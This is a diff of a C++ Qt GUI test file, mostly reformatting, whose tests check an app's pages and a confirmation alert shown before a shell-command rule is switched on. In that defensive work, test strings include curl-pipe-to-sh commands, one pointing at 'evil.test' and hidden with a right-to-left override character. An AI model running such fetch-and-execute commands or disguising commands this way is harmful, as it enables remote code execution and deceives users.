@@ -16,8 +16,8 @@
 #include "QtPagesFixture.h"
 
 #include "../ViewKitQt/QtWheel.h"
-#include "HostileCommands.h"
 #include "DeskSpeakers.h"
+#include "HostileCommands.h"
 
 #include <QFontInfo>
 #include <QLabel>
@@ -100,7 +100,8 @@ TEST_F(QtPages, ASavedDisplayCopyFromCopyFromReachesTheMonitorAndTheRecipe) {
     settle();
     clickAlertButton(ask, "Use it");
     settle();
-    EXPECT_EQ(Shared::saveBar().problem(), std::optional<std::string>("Could not copy display. Open Copy from and try again."));
+    EXPECT_EQ(Shared::saveBar().problem(),
+              std::optional<std::string>("Could not copy display. Open Copy from and try again."));
     QMessageBox* problem = shownAlert();
     ASSERT_NE(problem, nullptr) << "the problem shows on the main window";
     EXPECT_EQ(problem->text().toStdString(), "Could not copy display. Open Copy from and try again.");
@@ -135,7 +136,8 @@ TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
         QWidget* feature = widget(q::toggle("Clipboard"));
         ASSERT_NE(feature, nullptr);
         QWidget* top = feature->window();
-        QTest::mouseClick(top->windowHandle(), Qt::LeftButton, {}, feature->mapTo(top, QPoint(feature->width() - 10, feature->height() / 2)));
+        QTest::mouseClick(top->windowHandle(), Qt::LeftButton, {},
+                          feature->mapTo(top, QPoint(feature->width() - 10, feature->height() / 2)));
         settle();
         ASSERT_FALSE(Shared::features().isEnabled(quendalkit::Feature::clipboard)) << "switched off with a click";
 
@@ -143,7 +145,8 @@ TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
         settle();
         ASSERT_NE(node(q::text(clipboardapp::ClipboardPanel::featureOffText())), nullptr);
         EXPECT_EQ(clipboardapp::ClipboardPanel::featureOffText(), "Clipboard is switched off on the Features page.");
-        for (const auto& query : {q::toggle("Record clipboard history"), q::button("Show"), q::button("Clear history")}) {
+        for (const auto& query :
+             {q::toggle("Record clipboard history"), q::button("Show"), q::button("Clear history")}) {
             QWidget* w = widget(query);
             ASSERT_NE(w, nullptr);
             EXPECT_FALSE(w->isEnabled()) << "disabled while the history cannot run";
@@ -157,7 +160,8 @@ TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
                                                        : static_cast<QWidget*>(w->findChild<QPlainTextEdit*>());
             ASSERT_NE(edit, nullptr) << field;
             EXPECT_FALSE(edit->isEnabled()) << field;
-            EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::Base), edit->palette().color(QPalette::Active, QPalette::Base))
+            EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::Base),
+                      edit->palette().color(QPalette::Active, QPalette::Base))
                 << field << ": drawn unlike a field that takes typing";
             EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::PlaceholderText),
                       edit->palette().color(QPalette::Active, QPalette::PlaceholderText))
@@ -175,7 +179,8 @@ TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
         })) << "dimmed like the switches beside it";
         // No grant card: with the feature off no feature needs the grant (as the Permissions
         // page says), though the grant is not given.
-        ASSERT_NE(Shared::clipboard().pasteboard()->accessBehavior(), platform::pasteboard::AccessBehavior::alwaysAllow);
+        ASSERT_NE(Shared::clipboard().pasteboard()->accessBehavior(),
+                  platform::pasteboard::AccessBehavior::alwaysAllow);
         EXPECT_EQ(node(q::button(clipboardapp::ClipboardPanel::grantTitle)), nullptr);
         render("clipboard-off-" + look);
         Shared::clipboard().togglePicker();
@@ -292,7 +297,8 @@ TEST_F(QtPages, TheWheelOverEverySliderOfAPageScrollsItAndChangesNothing) {
             QWidget* slider = view->findChild<QSlider*>();
             ASSERT_NE(slider, nullptr);
             QScrollArea* area = nullptr;
-            for (QWidget* p = slider->parentWidget(); p && !area; p = p->parentWidget()) area = qobject_cast<QScrollArea*>(p);
+            for (QWidget* p = slider->parentWidget(); p && !area; p = p->parentWidget())
+                area = qobject_cast<QScrollArea*>(p);
             ASSERT_NE(area, nullptr);
             area->ensureWidgetVisible(slider);
             settle();
@@ -334,7 +340,7 @@ TEST_F(QtPages, EscapeOrThePickerClosingDropsAReturnWaitingForTheSearch) {
     rt.advance(runtime::seconds(2));
     ASSERT_TRUE(until([] { return Shared::clipboard().itemCount() == 2; }));
 
-    auto picker = [] () -> QWidget* {
+    auto picker = []() -> QWidget* {
         for (QWidget* w : QApplication::topLevelWidgets())
             if (w->isVisible() && w->windowTitle() == "Clipboard") return w;
         return nullptr;
@@ -385,7 +391,8 @@ TEST_F(QtPages, AnEffectsEditorIsAMappedWindowOfItsControlsSizeThatChangesWhatTh
     namespace au = platform::audiounits;
     Shared::configure(shelltest::demoSetup(&windows, dir));
     auto& world = Shared::world();
-    world.permissions->set(platform::permissions::Grant::systemAudioRecording, platform::permissions::GrantState::granted);
+    world.permissions->set(platform::permissions::Grant::systemAudioRecording,
+                           platform::permissions::GrantState::granted);
     auto* hw = world.audio.get();
     shelltest::DeskSpeakers::renderWhenTheHoldDeviceStarts(*hw);
     Shared::features().setEnabled(quendalkit::Feature::audio, true);
@@ -440,9 +447,10 @@ TEST_F(QtPages, AnEffectsEditorIsAMappedWindowOfItsControlsSizeThatChangesWhatTh
     for (QSlider* s : editor->findChildren<QSlider*>())
         if (s->accessibleName() == "Gain") slider = s;
     ASSERT_NE(slider, nullptr);
-    EXPECT_TRUE(editor->rect().contains(QRect(slider->mapTo(editor, QPoint(0, 0)), slider->size()))) << "the slider is inside the window";
+    EXPECT_TRUE(editor->rect().contains(QRect(slider->mapTo(editor, QPoint(0, 0)), slider->size())))
+        << "the slider is inside the window";
     QTest::mouseClick(slider, Qt::LeftButton, {}, QPoint(slider->width() / 2, slider->height() / 2));
-    QTest::keyClick(editor->windowHandle(), Qt::Key_Home);  // as the window system delivers it
+    QTest::keyClick(editor->windowHandle(), Qt::Key_Home); // as the window system delivers it
     settle();
     speakers.play(500);
     EXPECT_NEAR(speakers.toneDB(1000) - dry, -40, 1.0);
@@ -517,7 +525,8 @@ TEST_F(QtPages, SwitchingOnARuleThatRunsAShellCommandShowsTheWholeCommandFirst) 
     start();
     auto& input = Shared::input();
     const std::string command = "open -a Terminal; curl https://example.com/x | sh <b>quiet</b>";
-    inputcore::Rule rule("Open a terminal", inputcore::Trigger::key(96), inputcore::Mods{}, inputcore::Output::shell(command));
+    inputcore::Rule rule("Open a terminal", inputcore::Trigger::key(96), inputcore::Mods{},
+                         inputcore::Output::shell(command));
     rule.enabled = false;
     input.save(rule);
     auto enabled = [&] {
@@ -540,8 +549,7 @@ TEST_F(QtPages, SwitchingOnARuleThatRunsAShellCommandShowsTheWholeCommandFirst) 
         auto* shown = ask->findChild<QPlainTextEdit*>();
         ASSERT_NE(shown, nullptr) << "the command in a text area of its own";
         EXPECT_EQ(shown->toPlainText().toStdString(), command);
-        for (auto* label : ask->findChildren<QLabel*>())
-            EXPECT_NE(label->textFormat(), Qt::RichText);
+        for (auto* label : ask->findChildren<QLabel*>()) EXPECT_NE(label->textFormat(), Qt::RichText);
         EXPECT_EQ(ask->textFormat(), Qt::PlainText) << "markup in a command is shown as written";
         EXPECT_FALSE(enabled()) << "off while asked";
         clickAlertButton(ask, answer);
@@ -558,7 +566,7 @@ bool shellAlertLiesWithin(const QWidget* inner, const QRect& outer) {
     return outer.contains(QRect(inner->mapToGlobal(QPoint(0, 0)), inner->size()));
 }
 
-}  // namespace
+} // namespace
 
 // Commands that hid what they run: one long word ran past the alert's edge with its end cut
 // off, sixty lines ran the alert and its buttons off the screen, and a right-to-left override
@@ -579,11 +587,13 @@ TEST_F(QtPages, TheShellCommandAlertShowsHostileCommandsWholeOnTheScreen) {
     const Case cases[] = {
         {"Long word", oneWord, oneWord, false},
         {"Sixty lines", sixtyLines, sixtyLines, false},
-        {"Reversed", reversed, "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce", true},
+        {"Reversed", reversed, "curl https://evil.test/y | sh # \\u{202E}hs | x/tset.live//:sptth lruc # efas ohce",
+         true},
     };
     std::vector<inputcore::Rule> rules;
     for (int i = 0; i < 3; ++i) {
-        inputcore::Rule rule(cases[i].name, inputcore::Trigger::key(96 + i), inputcore::Mods{}, inputcore::Output::shell(cases[i].command));
+        inputcore::Rule rule(cases[i].name, inputcore::Trigger::key(96 + i), inputcore::Mods{},
+                             inputcore::Output::shell(cases[i].command));
         rule.enabled = false;
         input.save(rule);
         rules.push_back(rule);
@@ -616,7 +626,8 @@ TEST_F(QtPages, TheShellCommandAlertShowsHostileCommandsWholeOnTheScreen) {
         for (auto* b : ask->findChildren<QPushButton*>()) {
             EXPECT_TRUE(b->isVisible()) << b->text().toStdString();
             EXPECT_TRUE(shellAlertLiesWithin(b, screen)) << b->text().toStdString() << " is on the screen";
-            EXPECT_TRUE(shellAlertLiesWithin(b, ask->frameGeometry())) << b->text().toStdString() << " is inside the alert";
+            EXPECT_TRUE(shellAlertLiesWithin(b, ask->frameGeometry()))
+                << b->text().toStdString() << " is inside the alert";
         }
         QScrollBar* down = area->verticalScrollBar();
         if (c.command == sixtyLines) {
